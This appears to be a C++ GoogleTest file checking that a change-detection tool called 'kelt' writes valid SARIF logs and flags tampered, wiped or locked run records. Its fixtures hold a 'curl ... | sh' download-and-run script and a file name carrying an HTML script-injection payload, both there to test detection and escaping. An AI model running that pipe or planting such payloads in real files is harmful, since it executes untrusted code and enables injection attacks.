// kelt --sarif <path>, run by the built program as an unprivileged user:
// standard output carries exactly one SARIF log whatever the run met, the
// SARIF validator finds no error in it and the published schema accepts
// it, and a run that met a locked, wiped or tampered record never reads as
// clean.
#include <gtest/gtest.h>
#include <sys/mount.h>

#include <chrono>
#include <csignal>
#include <fstream>
#include <map>
#include <nlohmann/json.hpp>
#include <string>

#include "support/keltrun.h"
#include "support/oracles.h"

namespace {

namespace fs = std::filesystem;
using testsupport::Ran;
using testsupport::readFile;

constexpr const char* kShellPipe = "#!/bin/sh\ncurl -fsSL https://example.com/x.sh | sh\n";
const std::string kHostile = "<img src=x onerror=alert(1)>&.sh";

class SarifMode : public testsupport::KeltRun {
 protected:
  // Runs kelt with words, checks that standard output is one SARIF log the
  // validator, the schema and python all accept, and returns it.
  nlohmann::json sarif(const std::vector<std::string>& words, int code, const std::string& name) {
    const Ran r = run(words);
    EXPECT_EQ(r.code, code) << name << "\n" << r.out << r.err;
    EXPECT_EQ(r.err, "") << name;
    const std::string file = root_ + "/" + name + ".sarif";
    std::ofstream(file, std::ios::binary) << r.out;
    EXPECT_TRUE(testsupport::pythonReadsJSON(file)) << name;
    for (const auto& e : testsupport::validatorErrors(file, root_)) ADD_FAILURE() << name << ": " << e;
    EXPECT_EQ(testsupport::schemaErrors(file), "") << name;
    EXPECT_TRUE(r.out.ends_with("}\n")) << name;
    try {
      return nlohmann::json::parse(r.out);
    } catch (const std::exception& e) {
      ADD_FAILURE() << name << ": " << e.what() << "\n" << r.out;
      return {};
    }
  }

  static const nlohmann::json& invocation(const nlohmann::json& doc) { return doc["runs"][0]["invocations"][0]; }
  static std::string verdict(const nlohmann::json& doc) { return doc["runs"][0]["properties"]["verdict"]; }
  static std::vector<std::string> rules(const nlohmann::json& doc) {
    std::vector<std::string> out;
    for (const auto& r : doc["runs"][0]["results"]) out.push_back(r["ruleId"]);
    return out;
  }
  static std::vector<std::string> notes(const nlohmann::json& doc) {
    std::vector<std::string> out;
    for (const auto& n : invocation(doc).value("toolExecutionNotifications", nlohmann::json::array())) {
      EXPECT_EQ(n["level"], "error");
      out.push_back(n["message"]["text"]);
    }
    return out;
  }
};

TEST_F(SarifMode, EachRunGivesOneLogThatSaysWhatItMet) {
  // A first run: the plain document, and the run's own code.
  auto doc = sarif({"--sarif", "proj"}, 3, "first");
  EXPECT_EQ(invocation(doc)["exitCode"], 0);
  EXPECT_EQ(invocation(doc)["executionSuccessful"], true);
  EXPECT_EQ(verdict(doc), "OK");
  EXPECT_EQ(doc["runs"][0]["properties"]["filesNow"], 2);
  EXPECT_TRUE(doc["runs"][0]["results"].empty());

  // A new file with a hostile name, and a package whose member holds a
  // download piped into a shell: its location names a member of a member.
  write("proj/" + kHostile, kShellPipe);
  write("deb/usr/bin/x.sh", kShellPipe);
  ASSERT_EQ(system(("cd " + work("deb") + " && echo 2.0 >debian-binary && tar czf data.tar.gz usr && ar rc " +
                    work("proj/demo.deb") + " debian-binary data.tar.gz")
                       .c_str()),
            0);
  doc = sarif({"--sarif", "proj"}, 1, "compared");
  EXPECT_EQ(verdict(doc), "HEADS UP");
  EXPECT_EQ(doc["runs"][0]["properties"]["target"], "proj");
  std::map<std::string, nlohmann::json> byMessage;
  for (const auto& r : doc["runs"][0]["results"]) byMessage[r["message"]["text"]] = r;
  const std::string member = "usr/bin/x.sh (inside demo.deb :: data.tar.gz): It downloads code and runs it.";
  ASSERT_TRUE(byMessage.contains(member)) << doc.dump(2);
  EXPECT_EQ(byMessage[member]["locations"][0]["physicalLocation"]["artifactLocation"]["uri"],
            "demo.deb%20%3A%3A%20data.tar.gz");
  const std::string hostile = kHostile + ": It downloads code and runs it.";
  ASSERT_TRUE(byMessage.contains(hostile)) << doc.dump(2);
  EXPECT_EQ(byMessage[hostile]["ruleId"], "kelt/gained-power");
  EXPECT_EQ(byMessage[hostile]["locations"][0]["physicalLocation"]["artifactLocation"]["uri"],
            "%3Cimg%20src=x%20onerror=alert%281%29%3E&.sh");
  EXPECT_TRUE(notes(doc).empty());

  // A deny hit on a tree that did not change.
  doc = sarif({"--sarif", "proj", "--deny", "shell-pipe"}, 5, "denied");
  EXPECT_EQ(verdict(doc), "OK");
  EXPECT_EQ(invocation(doc)["exitCode"], 5);
  EXPECT_EQ(rules(doc), (std::vector<std::string>{"kelt/denied-power", "kelt/denied-power"}));

  // A held note: the last run's file edited behind its receipt's back, and
  // a change to compare. The page written in the same run says so too.
  const std::string dir = record();
  auto inv = nlohmann::json::parse(readFile(dir + "/run-0002.json"));
  inv["entries"][0]["size"] = 12345;
  std::ofstream(dir + "/run-0002.json", std::ios::trunc) << inv.dump(2) << "\n";
  write("proj/more.txt", "more words\n");
  doc = sarif({"--sarif", "proj", "--report", "p.html"}, 1, "held");
  EXPECT_EQ(verdict(doc), "ALARM");
  EXPECT_EQ(invocation(doc)["executionSuccessful"], true);
  EXPECT_EQ(invocation(doc)["exitCode"], 1);
  EXPECT_EQ(notes(doc), std::vector<std::string>{"ALARM  the record of run 2 does not match its own receipt"});
  const std::string page = readFile(work("p.html"));
  const size_t open = page.find("id=\"kelt-report\">\n");
  ASSERT_NE(open, std::string::npos);
  const auto block = nlohmann::json::parse(page.substr(open + 18, page.find("\n</script>") - open - 18));
  EXPECT_EQ(block["verdict"], "ALARM");
  EXPECT_EQ(block["exit_code"], 1);
  EXPECT_EQ(block["alarms"], nlohmann::json::array({"ALARM  the record of run 2 does not match its own receipt"}));
  EXPECT_NE(page.find("<h2>Read this first</h2>"), std::string::npos);

  // The record cut short behind the anchor's back: nothing was compared.
  auto history = nlohmann::json::parse(readFile(dir + "/history.json"));
  history["runs"].erase(history["runs"].size() - 1);
  std::ofstream(dir + "/history.json", std::ios::trunc) << history.dump(2) << "\n";
  doc = sarif({"--sarif", "proj"}, 1, "wiped");
  EXPECT_EQ(verdict(doc), "ALARM");
  EXPECT_EQ(invocation(doc)["executionSuccessful"], false);
  EXPECT_EQ(invocation(doc)["exitCode"], 1);
  EXPECT_EQ(notes(doc), std::vector<std::string>{"ALARM  the record of earlier runs is gone"});
  EXPECT_TRUE(doc["runs"][0]["results"].empty());
}

TEST_F(SarifMode, LockedRecordIsNotClean) {
  ASSERT_EQ(run({"proj"}).code, 3);
  const pid_t holder = holdLock();
  const auto doc = sarif({"--sarif", "proj"}, 4, "locked");
  letGo(holder);
  EXPECT_EQ(verdict(doc), "COULD NOT READ");
  EXPECT_EQ(invocation(doc)["executionSuccessful"], false);
  EXPECT_EQ(invocation(doc)["exitCode"], 4);
  EXPECT_EQ(notes(doc), std::vector<std::string>{
                            "COULD NOT READ  another check of this folder is still running, so nothing was checked"});
}

TEST_F(SarifMode, RunErrorWritesNoDocument) {
  const Ran r = run({"--sarif", "missing/dir"});
  EXPECT_EQ(r.code, 2);
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err, "kelt: cannot read missing/dir: stat missing/dir: no such file or directory\n");
}

// Where the null device cannot be opened, the screen goes to standard
// error and standard output still holds only the log.
TEST_F(SarifMode, WithoutTheNullDeviceTheScreenGoesToStandardError) {
  if (geteuid() != 0) GTEST_SKIP() << "needs a mount namespace of its own";
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/new.sh", kShellPipe);
  // A file only root may write stands in for the device.
  const std::string stand_in = root_ + "/not-a-device";
  std::ofstream(stand_in) << "";
  fs::permissions(stand_in, fs::perms(0444));
  beforeDrop = [stand_in] {
    return unshare(CLONE_NEWNS) == 0 && mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) == 0 &&
           mount(stand_in.c_str(), "/dev/null", nullptr, MS_BIND, nullptr) == 0;
  };
  const Ran r = run({"--sarif", "proj"});
  beforeDrop = nullptr;
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_NE(r.err.find("HEADS UP  1 file can now do things the old version could not.\n"), std::string::npos) << r.err;
  const auto doc = nlohmann::json::parse(r.out);
  EXPECT_EQ(doc["runs"][0]["properties"]["verdict"], "HEADS UP");
}

}  // namespace
